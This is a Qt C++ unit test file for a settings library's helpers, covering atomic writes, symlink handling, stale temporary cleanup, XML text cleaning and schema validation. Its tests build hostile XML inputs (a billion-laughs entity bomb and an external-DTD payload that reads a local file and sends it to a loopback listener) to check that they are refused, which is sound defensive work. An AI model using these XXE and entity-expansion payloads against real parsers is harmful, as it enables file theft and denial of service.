// Shared settings-file helpers: atomic writing, factory copies, XML text cleaning, schema validation.

#include "loopbackhttpserver.h"
#include "messagecapture.h"
#include "settings/atomicfilewriter.h"
#include "settings/factorycopy.h"
#include "settings/nofollowfile.h"
#include "settings/schemavalidator.h"
#include "settings/xmlfiletype.h"
#include "settings/xmltext.h"

#include <QDateTime>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {

QByteArray readFile(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

const QString schemaDir = QStringLiteral(VESK_CONFIG_SOURCE_DIR);
const QString advancedSchema = schemaDir + QStringLiteral("/advanced-settings-schema-definition.xsd");

void writeFile(const QString &path, const QByteArray &content)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(content);
}

// Nine levels of ten references each: 10^9 copies of "lol" once expanded.
QByteArray billionLaughs()
{
    QByteArray declarations = "<!ENTITY lol0 \"lol\">";
    for (int level = 1; level <= 9; ++level) {
        QByteArray value;
        for (int i = 0; i < 10; ++i)
            value += "&lol" + QByteArray::number(level - 1) + ';';
        declarations += "<!ENTITY lol" + QByteArray::number(level) + " \"" + value + "\">";
    }
    return "<!DOCTYPE AdvancedSetting [" + declarations + "]><AdvancedSetting ApplicationPath=\"&lol9;\"/>";
}

} // namespace

class TestSettingsHelpers : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void atomicWriteReplacesWholeFileWithMode()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath(QStringLiteral("Advanced.settings.xml"));
        QVERIFY(atomicfilewriter::write(path, "first content that is long", 0666));
        QVERIFY(atomicfilewriter::write(path, "second", 0666));
        QCOMPARE(readFile(path), QByteArray("second"));
        struct stat info;
        QCOMPARE(::stat(QFile::encodeName(path).constData(), &info), 0);
        QCOMPARE(info.st_mode & 0777, mode_t(0666));
        // No temporary file is left behind.
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden),
                 QStringList{QStringLiteral("Advanced.settings.xml")});
    }

    // An installed program folder is root's: the desktop program may rewrite the files given
    // to it there, but makes no new file and touches no file it may not write. Root passes
    // every permission check, so as root the writes run in a child without root's rights.
    void aFolderThatRefusesNewFilesGetsItsGivenFilesRewrittenInPlace()
    {
        QTemporaryDir dir;
        QCOMPARE(::chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
        const QString given = dir.filePath(QStringLiteral("Advanced.settings.xml"));
        const QString owned = dir.filePath(QStringLiteral("VyxState.settings.xml"));
        const QString absent = dir.filePath(QStringLiteral("PairedInfoDetails.xml"));
        writeFile(given, "the old content, longer than the new one");
        writeFile(owned, "the service's own");
        QCOMPARE(::chmod(QFile::encodeName(given).constData(), 0666), 0);
        QCOMPARE(::chmod(QFile::encodeName(owned).constData(), 0644), 0);

        const auto writes = [&] {
            return atomicfilewriter::write(given, "new", 0666) && !atomicfilewriter::write(owned, "x", 0644)
                   && !atomicfilewriter::write(absent, "x", 0644);
        };
        if (::geteuid() == 0) {
            const pid_t child = ::fork();
            QVERIFY(child >= 0);
            if (child == 0) {
                const bool dropped = ::setgid(65534) == 0 && ::setuid(65534) == 0;
                ::_exit(dropped && writes() ? 0 : 1);
            }
            int status = 0;
            QCOMPARE(::waitpid(child, &status, 0), child);
            QVERIFY(WIFEXITED(status));
            QCOMPARE(WEXITSTATUS(status), 0);
        } else {
            QCOMPARE(::chmod(QFile::encodeName(dir.path()).constData(), 0555), 0);
            QVERIFY(writes());
            QCOMPARE(::chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
        }
        QCOMPARE(readFile(given), QByteArray("new"));
        QCOMPARE(readFile(owned), QByteArray("the service's own"));
        QVERIFY(!QFileInfo::exists(absent));
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 2);
    }

    // What a writer killed before its rename left goes at the next start; a write in
    // progress (a fresh temporary), other files and links stay.
    void staleTemporariesAreRemovedAtStart()
    {
        QTemporaryDir dir;
        const auto make = [&dir](const QString &name, qint64 ageSeconds) {
            const QString path = dir.filePath(name);
            writeFile(path, "<AdvancedSetting");
            QFile file(path);
            QVERIFY(file.open(QIODevice::ReadWrite));
            QVERIFY(
                file.setFileTime(QDateTime::currentDateTime().addSecs(-ageSeconds), QFileDevice::FileModificationTime));
        };
        make(QStringLiteral("Advanced.settings.xml"), 3600);
        make(QStringLiteral(".Advanced.settings.xml.Ab12Cd"), 3600);
        make(QStringLiteral(".Advanced.settings.xml.x9Y8z7"), 60);
        make(QStringLiteral(".VyxState.settings.xml.Qw3rTy"), 3600);
        make(QStringLiteral(".Advanced.settings.xml.fresh1"), 0);
        make(QStringLiteral(".ServerMontoringDataFile.xml.Ab12Cd"), 3600); // not one of the files named
        make(QStringLiteral(".Advanced.settings.xml.toolong"), 3600);      // not a temporary's name
        make(QStringLiteral("victim"), 3600);
        QVERIFY(QFile::link(dir.filePath(QStringLiteral("victim")),
                            dir.filePath(QStringLiteral(".PairedInfoDetails.xml.Zz9Zz9"))));

        MessageCapture log;
        settingsfiles::removeStaleTemporaries(
            dir.path(), {XMLFileType::ADVANCED_SETTINGS, XMLFileType::DEVICE_STATE, XMLFileType::PAIRING});
        QStringList left = QDir(dir.path()).entryList(QDir::Files | QDir::Hidden | QDir::System);
        left.sort();
        QCOMPARE(left, (QStringList{".Advanced.settings.xml.fresh1", ".Advanced.settings.xml.toolong",
                                    ".PairedInfoDetails.xml.Zz9Zz9", ".ServerMontoringDataFile.xml.Ab12Cd",
                                    "Advanced.settings.xml", "victim"}));
        QCOMPARE(log.messages(QtInfoMsg),
                 (QStringList{QStringLiteral("Removed 2 stale temporary files of [%1]")
                                  .arg(dir.filePath(QStringLiteral("Advanced.settings.xml"))),
                              QStringLiteral("Removed 1 stale temporary files of [%1]")
                                  .arg(dir.filePath(QStringLiteral("VyxState.settings.xml")))}));
    }

    void symlinkInPlaceIsReplacedNotFollowed()
    {
        QTemporaryDir dir;
        const QString victim = dir.filePath(QStringLiteral("victim"));
        QFile victimFile(victim);
        QVERIFY(victimFile.open(QIODevice::WriteOnly));
        victimFile.write("untouched");
        victimFile.close();
        QFile::setPermissions(victim, QFileDevice::ReadOwner | QFileDevice::WriteOwner);
        const QString path = dir.filePath(QStringLiteral("VyxState.settings.xml"));
        QVERIFY(QFile::link(victim, path));

        QVERIFY(!nofollowfile::readAll(path));
        QVERIFY(!nofollowfile::setMode(path, 0666));
        QVERIFY(!nofollowfile::isRegularFile(path));
        QVERIFY(atomicfilewriter::write(path, "<VyxConfigurationSetting/>", 0666));

        QCOMPARE(readFile(victim), QByteArray("untouched"));
        QCOMPARE(QFileInfo(victim).permissions() & (QFileDevice::ReadOther | QFileDevice::WriteOther),
                 QFileDevice::Permissions());
        QVERIFY(!QFileInfo(path).isSymLink());
        QCOMPARE(*nofollowfile::readAll(path), QByteArray("<VyxConfigurationSetting/>"));
    }

    void stripInvalidXmlChars_data()
    {
        QTest::addColumn<QString>("input");
        QTest::addColumn<QString>("expected");
        QTest::newRow("plain") << QStringLiteral("/opt/vesk/app") << QStringLiteral("/opt/vesk/app");
        QTest::newRow("tab, newline, return kept") << QStringLiteral("a\tb\nc\rd") << QStringLiteral("a\tb\nc\rd");
        QTest::newRow("controls removed") << QString::fromLatin1("a\x01"
                                                                 "b\x1f"
                                                                 "c\x00"
                                                                 "d",
                                                                 7)
                                          << QStringLiteral("abcd");
        QTest::newRow("U+FFFE and U+FFFF removed")
            << QString(QChar(0xFFFE)) + QStringLiteral("x") + QChar(0xFFFF) << QStringLiteral("x");
        QTest::newRow("lone surrogates removed")
            << QString(QChar(0xD800)) + QStringLiteral("y") + QChar(0xDC00) << QStringLiteral("y");
        const QString astral = QString::fromUcs4(U"\U0001F600");
        QTest::newRow("astral plane kept") << astral << astral;
        QTest::newRow("umlaut kept") << QStringLiteral("Prüfung") << QStringLiteral("Prüfung");
    }

    void stripInvalidXmlChars()
    {
        QFETCH(QString, input);
        QFETCH(QString, expected);
        QCOMPARE(xmltext::stripInvalidXmlChars(input), expected);
    }

    void intAttributeReadsBadNumbersAsZero_data()
    {
        QTest::addColumn<QString>("xml");
        QTest::addColumn<int>("expected");
        QTest::newRow("number") << QStringLiteral("<a v=\"300\"/>") << 300;
        QTest::newRow("negative") << QStringLiteral("<a v=\"-4\"/>") << -4;
        QTest::newRow("letters") << QStringLiteral("<a v=\"abc\"/>") << 0;
        QTest::newRow("number with tail") << QStringLiteral("<a v=\"12abc\"/>") << 0;
        QTest::newRow("empty") << QStringLiteral("<a v=\"\"/>") << 0;
        QTest::newRow("missing") << QStringLiteral("<a/>") << 0;
    }

    void intAttributeReadsBadNumbersAsZero()
    {
        QFETCH(QString, xml);
        QFETCH(int, expected);
        QDomDocument document;
        QVERIFY(document.setContent(xml));
        QCOMPARE(xmltext::intAttribute(document.documentElement(), QStringLiteral("v")), expected);
    }

    void validation_data()
    {
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<QString>("schema");
        QTest::addColumn<bool>("valid");
        const QString advanced = QStringLiteral("advanced-settings-schema-definition.xsd");
        QTest::newRow("valid") << QByteArray("<AdvancedSetting AlwaysShow=\"1\" EnableWDT=\"abc\"/>") << advanced
                               << true;
        QTest::newRow("unknown attribute") << QByteArray("<AdvancedSetting Foo=\"1\"/>") << advanced << false;
        QTest::newRow("wrong root") << QByteArray("<Advanced/>") << advanced << false;
        QTest::newRow("truncated") << QByteArray("<AdvancedSetting AlwaysShow=\"1\"") << advanced << false;
        QTest::newRow("not xml") << QByteArray("garbage") << advanced << false;
        QTest::newRow("missing schema") << QByteArray("<AdvancedSetting/>") << QStringLiteral("no-such.xsd") << false;
        QTest::newRow("failover list with any names")
            << QByteArray("<MavoPlayerFailoverCapability><A>ZUMIK</A><B>QOFEX</B></MavoPlayerFailoverCapability>")
            << QStringLiteral("VyxPlayerFailover-schema-definition.xsd") << true;
        QTest::newRow("pairing without entries")
            << QByteArray("<ConfiguredVYXKeysDetails/>") << QStringLiteral("PairedInfo-schema-definition.xsd") << false;
        QTest::newRow("bare EDID root") << QByteArray("<EDIDInfo/>")
                                        << QStringLiteral("EDID-settings-schema-definition.xsd") << true;
    }

    void validation()
    {
        QFETCH(QByteArray, content);
        QFETCH(QString, schema);
        QFETCH(bool, valid);
        const schemavalidator::Result result = schemavalidator::validate(content,
                                                                         schemaDir + QLatin1Char('/') + schema);
        QCOMPARE(result == schemavalidator::Result::Valid, valid);
    }

    // A settings file that makes its reader fetch a root-only file and send it to a
    // listener: the DTD is never fetched, nothing reaches the listener, and the file
    // is invalid to the validator and to the DOM reader alike.
    void documentTypeDeclarationsAreRefused_data()
    {
        QTest::addColumn<QByteArray>("content"); // DIR and PORT stand for the test's folder and listener
        QTest::newRow("external DTD sending a file") << QByteArray(
            "<!DOCTYPE AdvancedSetting SYSTEM \"file://DIR/send.dtd\"><AdvancedSetting AlwaysShow=\"1\"/>");
        QTest::newRow("parameter entity from the listener") << QByteArray(
            "<!DOCTYPE AdvancedSetting [<!ENTITY % fetch SYSTEM \"http://127.0.0.1:PORT/fetch\"> %fetch;]>"
            "<AdvancedSetting AlwaysShow=\"1\"/>");
        QTest::newRow("internal subset only") << QByteArray(
            "<!DOCTYPE AdvancedSetting [<!ENTITY path \"/opt\">]><AdvancedSetting ApplicationPath=\"&path;\"/>");
        QTest::newRow("bare declaration")
            << QByteArray("<!DOCTYPE AdvancedSetting><AdvancedSetting AlwaysShow=\"1\"/>");
        QTest::newRow("billion laughs") << billionLaughs();
    }

    void documentTypeDeclarationsAreRefused()
    {
        QFETCH(QByteArray, content);
        QTemporaryDir dir;
        LoopbackHttpServer listener;
        QVERIFY(listener.isListening());
        const QByteArray port = QByteArray::number(listener.port());
        writeFile(dir.filePath(QStringLiteral("secret")), "root-only");
        writeFile(dir.filePath(QStringLiteral("send.dtd")),
                  "<!ENTITY % secret SYSTEM \"file://" + QFile::encodeName(dir.path())
                      + "/secret\">"
                        "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:"
                      + port
                      + "/?%secret;'>\">"
                        "%wrap; %send;");
        content.replace("DIR", QFile::encodeName(dir.path())).replace("PORT", port);

        QElapsedTimer clock;
        clock.start();
        QCOMPARE(schemavalidator::validate(content, advancedSchema), schemavalidator::Result::Invalid);
        QVERIFY(!xmltext::parseDocument(content));
        QVERIFY2(clock.elapsed() < 5000, "refused at once, nothing expanded");
        // A request would have come at once; give a loaded machine time to deliver it.
        QTest::qWait(300);
        QCOMPARE(listener.requests(), QStringList());

        // The same root without the declaration is fine, also checked again and again.
        for (int i = 0; i < 3; ++i)
            QCOMPARE(schemavalidator::validate("<AdvancedSetting AlwaysShow=\"1\"/>", advancedSchema),
                     schemavalidator::Result::Valid);
        QVERIFY(xmltext::parseDocument("<AdvancedSetting AlwaysShow=\"1\"/>"));
    }

    void schemaLocationNamedByTheDocumentIsNotFetched()
    {
        LoopbackHttpServer listener;
        QVERIFY(listener.isListening());
        const QByteArray content = "<AdvancedSetting xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\" "
                                   "xsi:noNamespaceSchemaLocation=\"http://127.0.0.1:"
                                   + QByteArray::number(listener.port()) + "/other.xsd\" AlwaysShow=\"1\"/>";
        schemavalidator::validate(content, advancedSchema);
        QTest::qWait(300);
        QCOMPARE(listener.requests(), QStringList());
    }

    void factoryCopyRestoreReportsWhetherAnythingChanged()
    {
        QTemporaryDir dir;
        QVERIFY(QDir(dir.path()).mkpath(QStringLiteral("config")));
        const QString name = QStringLiteral("Advanced.settings.xml");
        const QString path = dir.filePath(name);

        QVERIFY(!factorycopy::restore(dir.path(), name, 0666)); // nothing to restore from
        QVERIFY(!QFile::exists(path));

        QFile factory(dir.filePath(QStringLiteral("config/") + name));
        QVERIFY(factory.open(QIODevice::WriteOnly));
        factory.write("<AdvancedSetting/>");
        factory.close();
        QVERIFY(factorycopy::restore(dir.path(), name, 0666)); // missing file restored
        QCOMPARE(readFile(path), QByteArray("<AdvancedSetting/>"));
        QVERIFY(!factorycopy::restore(dir.path(), name, 0666)); // already in place

        QFile broken(path);
        QVERIFY(broken.open(QIODevice::WriteOnly));
        broken.write("<Advanced");
        broken.close();
        QVERIFY(factorycopy::restore(dir.path(), name, 0666));
        QCOMPARE(readFile(path), QByteArray("<AdvancedSetting/>"));
    }

    void factoryCopiesValidate()
    {
        const QStringList pairs = {QStringLiteral("Advanced.settings.xml"),
                                   QStringLiteral("advanced-settings-schema-definition.xsd"),
                                   QStringLiteral("VyxPlayerFailover.xml"),
                                   QStringLiteral("VyxPlayerFailover-schema-definition.xsd"),
                                   QStringLiteral("WatchDogTimer.data.xml"),
                                   QStringLiteral("WatchDogTimer-data-schema-definition.xsd"),
                                   QStringLiteral("WatchDogApplicationXMLFormat.xml"),
                                   QStringLiteral("WatchDogApplicationXMLFormat-schema-definition.xsd"),
                                   QStringLiteral("ServerMontoringDataFile.xml"),
                                   QStringLiteral("ServerMonitoringDataSchemaFile-schema-definition.xsd"),
                                   QStringLiteral("ServerMonitoringDataFormatFile.xml"),
                                   QStringLiteral("ServerMonitoringDataFormatSchemaFile-schema-definition.xsd")};
        for (int i = 0; i < pairs.size(); i += 2) {
            const QByteArray content = readFile(schemaDir + QLatin1Char('/') + pairs.at(i));
            QVERIFY(!content.isEmpty());
            QCOMPARE(schemavalidator::validate(content, schemaDir + QLatin1Char('/') + pairs.at(i + 1)),
                     schemavalidator::Result::Valid);
        }
    }
};

QTEST_GUILESS_MAIN(TestSettingsHelpers)
#include "tst_settingshelpers.moc"
